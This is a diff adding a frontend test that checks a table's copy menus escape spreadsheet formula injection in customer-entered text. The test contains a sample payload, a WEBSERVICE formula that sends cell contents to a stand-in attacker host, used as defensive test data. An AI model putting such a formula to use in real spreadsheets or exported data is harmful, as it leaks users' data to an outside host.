@@ -192,6 +192,30 @@ test('a right click on a cell offers what its row offers, and leaves the rest of
   await expect.poll(() => navigate.mock.calls).toEqual([['/orders/o1']])
 })
 
+test('what a customer has written runs in no sheet, whatever menu copies it', async () => {
+  const asks = '=WEBSERVICE("https://eve.example/?"&A1)'
+  await drawOrders({
+    data: [
+      { id: 'o1', client: 'Acme', total: 1 },
+      { id: 'o2', client: asks, total: 2 },
+      { id: 'o3', client: `Eve\n${asks}`, total: 3 },
+    ],
+  })
+  const copyFrom = async (element: Element | null, name: string) => {
+    askForMenu(element)
+    await entry(name).click()
+    await expect.element(entry(name)).not.toBeInTheDocument()
+  }
+  await copyFrom(cellOf('o2', 'client'), 'Copy cell')
+  await copyFrom(cellOf('o3', 'client'), 'Copy row')
+  await copyFrom(place('th[data-orvek-table-column-id=client]'), 'Copy column')
+  await button('Copy, transform or export row').last().click()
+  await entry('Copy as text').click()
+  const row = `Client: Eve\n'${asks}\nTotal: 3`
+  const column = ['Acme', `"'${asks.replaceAll('"', '""')}"`, `"Eve\n${asks.replaceAll('"', '""')}"`].join('\n')
+  await expect.poll(() => copied).toEqual([`'${asks}`, row, column, row])
+})
+
 test('in a spreadsheet the menu key asks for the selected cells, and the keyboard comes back to them', async () => {
   await drawOrders({ spreadsheet: true })
   sendPointer(cellOf('o1', 'client'), 'pointerdown')
